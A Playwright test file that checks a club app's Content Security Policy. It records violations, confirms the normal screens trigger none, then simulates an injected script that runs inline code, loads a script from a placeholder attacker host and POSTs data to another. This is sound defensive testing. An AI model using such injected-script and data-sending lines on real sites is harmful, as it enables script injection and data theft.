/*
 * Checks the build's Content Security Policy from both sides: the app's ordinary roads must cause
 * no violation, while scripts and requests from elsewhere must be stopped. A recorder is installed
 * before the first navigation and returns a function that reads what has been blocked so far. The
 * order inside the first test matters, because the list must be empty before the forbidden actions
 * fill it.
 */
import type { Page } from "@playwright/test";
import { expect, test } from "../fixtures";
import { demoMember } from "../sign_in/sign_in_steps";
import {
  signIn,
  expectHome,
  fillLogin,
  openIntro,
  openLoginSheet,
  openSocialAcceptingHouseRules,
  skipTutorial,
} from "../steps";

interface Violation {
  /**
   * The directive that did the blocking, or "console" for a report taken from the browser's
   * console.
   */
  readonly directive: string;
  /**
   * What was blocked as the event names it, or the whole text of a console report.
   */
  readonly blocked: string;
}

/** Records every policy violation of the page, from its first script on. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  const consoleReports: string[] = [];
  // The page's own list starts anew with each document, while the console reports are kept in the
  // test and outlast a navigation.
  page.on("console", (message) => {
    if (message.type() === "error" && /Content Security Policy/i.test(message.text())) {
      consoleReports.push(message.text());
    }
  });
  // An init script runs before the page's own scripts, but only in documents loaded after this
  // call, so callers record first and navigate second.
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    // Kept on window because the later evaluate call runs on its own and cannot reach this
    // function's variables.
    Object.assign(window, { policyViolations: seen });
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  // Each call reads the current state, so the function can be called repeatedly or polled as
  // reports come in.
  return async () => {
    const seen = await page.evaluate(
      () => (window as unknown as { policyViolations: Violation[] }).policyViolations,
    );
    return [...seen, ...consoleReports.map((text) => ({ directive: "console", blocked: text }))];
  };
}

test("the build's policy lets the main roads run and gives an injected script nowhere to go", async ({
  page,
}) => {
  const violations = await recordViolations(page);
  await openIntro(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute("content");
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("connect-src 'self'");

  await skipTutorial(page);
  const sheet = await openLoginSheet(page);
  await sheet.getByRole("button", { name: "Forgot password?" }).click();
  await expect(page.getByRole("heading", { name: "Forgot password?" })).toBeVisible();
  await page.getByRole("button", { name: "Back" }).click();
  const again = page.getByRole("dialog", { name: "Log in" });
  await fillLogin(again, demoMember.email, demoMember.password);
  await again.getByRole("button", { name: "Log in" }).click();
  await page.getByRole("radio", { name: "Harbor Strength Club" }).click();
  await expectHome(page);
  const tabs = page.getByRole("navigation", { name: "Main" });
  // Home comes last, which puts the Settings button within reach for the next step.
  for (const tab of ["Schedule", "Social", "Home"]) {
    if (tab === "Social") await openSocialAcceptingHouseRules(page);
    else await tabs.getByRole("button", { name: tab }).click();
    await expect(tabs.getByRole("button", { name: tab })).toHaveAttribute("aria-current", "page");
  }
  await page.getByRole("button", { name: "Settings" }).click();
  for (const entry of ["Help & Support", "Legal"]) {
    await page.getByRole("button", { name: entry }).click();
    await expect(page.getByRole("heading", { name: entry })).toBeVisible();
    // Where several Back buttons match, last() takes the latest in the document instead of failing
    // on the ambiguity.
    await page.getByRole("button", { name: "Back" }).last().click();
    await expect(page.getByRole("heading", { name: "Settings" })).toBeVisible();
  }
  // Loading every lazily fetched part of the roads above stayed inside the policy.
  expect(await violations()).toEqual([]);

  // What an injected script would try: run inline code, load a script, send data away.
  const outcome = await page.evaluate(async () => {
    // An inline script that is allowed runs as soon as it is appended, so its mark would be set
    // before the result is returned.
    const inline = document.createElement("script");
    inline.textContent = "window.injectedRan = true;";
    document.head.append(inline);
    // Load and error both settle the promise, so a blocked script gives false and not a hanging
    // test.
    const loaded = await new Promise<boolean>((resolve) => {
      const outside = document.createElement("script");
      outside.src = "https://scripts.attacker.example/x.js";
      outside.onload = () => resolve(true);
      outside.onerror = () => resolve(false);
      document.head.append(outside);
    });
    const sent = await fetch("https://collect.attacker.example/", { method: "POST", body: "x" })
      .then(() => true)
      .catch(() => false);
    return { ran: "injectedRan" in window, loaded, sent };
  });
  expect(outcome).toEqual({ ran: false, loaded: false, sent: false });
  // Addresses under .example lead nowhere, so the failed requests alone would not show that the
  // policy stopped them; the recorded directives do. Reports arrive as events, hence the polling,
  // and arrayContaining lets further entries such as "console" pass.
  await expect
    .poll(async () => (await violations()).map((violation) => violation.directive))
    .toEqual(expect.arrayContaining(["script-src-elem", "connect-src"]));
});

test("the emoji picker is drawn with its own styles, inside the policy", async ({ page }) => {
  const violations = await recordViolations(page);
  await signIn(page, demoMember, "Harbor Strength Club");
  await openSocialAcceptingHouseRules(page);
  await page
    .locator("[data-post-id]")
    .first()
    .getByRole("button", { name: "Add reaction" })
    .click();
  const picker = page.getByRole("dialog", { name: "Emoji picker" });
  // The same emoji may be listed more than once, so the first is taken.
  const grinning = picker.getByRole("button", { name: "😀", exact: true }).first();
  await expect(grinning).toBeVisible();
  // Unstyled, each emoji would be a bordered browser button.
  expect(await grinning.evaluate((button) => getComputedStyle(button).borderTopStyle)).toBe("none");
  expect(await violations()).toEqual([]);
});
